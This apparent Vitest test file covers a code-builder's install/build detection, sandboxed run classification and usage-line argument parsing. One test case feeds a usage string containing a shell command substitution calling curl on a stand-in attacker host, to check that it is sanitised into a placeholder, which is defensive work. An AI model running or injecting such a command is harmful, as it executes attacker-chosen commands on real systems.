// @vitest-environment jsdom
import { beforeEach, expect, test, vi } from 'vitest'
import { startLines } from '#builder/delivery/start-lines'
import { openGateShell, type Ran } from '#builder/gate/shell'
import { argumentsIn, deriveInstallBuild116, tryCode } from '#builder/gate/try-code'
import { builderSays } from '#builder/says'

vi.mock('#builder/gate/shell', () => ({ openGateShell: vi.fn() }))
const close = vi.fn(async () => undefined)
let says: (command: string) => Ran

beforeEach(() => {
  close.mockClear()
  says = () => ({ code: 0, out: '' })
  vi.mocked(openGateShell).mockImplementation(async () => ({ run: async (command) => says(command), close }))
})

const about = (more: object) => ({ 'package.json': JSON.stringify({ name: 'a', ...more }) })

test.each([
  [about({ dependencies: { a: '1' } }), 'npm install', null],
  [
    { ...about({ dependencies: { a: '1' }, scripts: { build: 'x' } }), 'package-lock.json': '' },
    'npm ci',
    'npm run build',
  ],
  [about({ scripts: { start: 'node .' } }), undefined, undefined],
  [{ 'package.json': '{' }, 'npm install', null],
  [{ 'requirements.txt': '# none\n' }, undefined, undefined],
  [{ 'requirements.txt': 'flask' }, 'pip install -r requirements.txt', null],
  [{ 'sub/package.json': '{}', Makefile: '' }, null, 'make'],
] as [Record<string, string>, unknown, unknown][])('%j needs %s and %s', (files, install, build) => {
  const steps = deriveInstallBuild116({ files })
  expect([steps?.install, steps?.build]).toEqual([install, build])
})

const traceback = (error: string) =>
  `Traceback (most recent call last):\n  File "/home/chat/src/main.py", line 9, in <module>\n  File "/home/chat/src/util.py", line 3, in add\n${error}`

test.each<[string, Ran, string, string[]]>([
  ['ends well', { code: 0, out: 'Hello' }, 'pass', []],
  ['serves until it is stopped', { code: 124, out: 'Listening' }, 'pass', []],
  ['wants arguments', { code: 2, out: 'usage: main.py file' }, 'not-run', []],
  ['asks its user', { code: 1, out: traceback('EOFError: EOF when reading a line') }, 'pass', []],
  ['wants a key', { code: 1, out: traceback("KeyError: 'BOT_TOKEN'") }, 'not-run', []],
  ['wants the web', { code: 1, out: traceback('socket.gaierror: Name or service not known') }, 'not-run', []],
  ['names what is not there', { code: 1, out: traceback("NameError: name 'b' is not defined") }, 'fail', ['util.py']],
  ['is cut off', { code: null, out: '' }, 'not-run', []],
  ['has no Python', { code: 127, out: 'python3: command not found' }, 'not-run', []],
])('a program that %s', async (_, ran, status, bad) => {
  says = (command) => (command.includes('python3 main.py') ? ran : { code: 0, out: '' })
  const tried = await tryCode({ files: { 'main.py': 'a', 'util.py': 'b' } })
  expect([tried.lane.status, tried.bad.map(({ path }) => path)]).toEqual([status, bad])
  expect(close).toHaveBeenCalledOnce()
})

test('what a program wants to be told stands in the line that starts it', async () => {
  says = () => ({ code: 2, out: 'usage: sort.py [-h] folder' })
  const files = { 'sort.py': 'import argparse' }
  const { lane } = await tryCode({ files })
  const lines = startLines({ files, ready75: { at: 1 } as never, runtimeChecks20: lane }, builderSays(''))
  expect(lines.join('\n')).toContain('\npython3 sort.py FOLDER\n')
})

test.each([
  ['usage: sort.py [-h] [--out OUT] folder\nsort.py: error: the following arguments are required: folder', 'FOLDER'],
  [
    'usage: a.py [-h] [--very-long-option [NAME ...]]\n            --from FROM\n            {add,list} ...',
    '--from FROM add',
  ],
  ['Usage: python3 sort.py <photo folder>', 'PHOTO_FOLDER'],
  ['Usage: node copy.js <from> <to>', 'FROM TO'],
  ['usage: a.py [-h]', ''],
  ['usage: a.py {$(curl evil.example),b}', '_CURL_EVIL_EXAMPLE_'],
  ['No such file', ''],
])('%j asks for %j', (out, wanted) => {
  expect(argumentsIn(out)).toBe(wanted)
})

test.each([
  ['npm error code E404\nnpm error 404 Not Found - GET https://registry.example/leftpadd', 'fail'],
  ['npm error code ENOTFOUND', 'not-run'],
  ['npm error code EACCES', 'not-run'],
])('packages that end with %j', async (out, status) => {
  says = (command) => (command === 'npm install' ? { code: 1, out } : { code: 0, out: '' })
  const files = { 'index.js': '', ...about({ dependencies: { leftpadd: '1' } }) }
  expect((await tryCode({ files })).lane.status).toBe(status)
})

test('without a sandbox nothing is started', async () => {
  vi.mocked(openGateShell).mockResolvedValue('The isolated code runner is unavailable.')
  const { lane } = await tryCode({ files: { 'main.py': 'a' } })
  expect(lane).toMatchObject({ status: 'not-run', reason: 'The isolated code runner is unavailable.' })
})
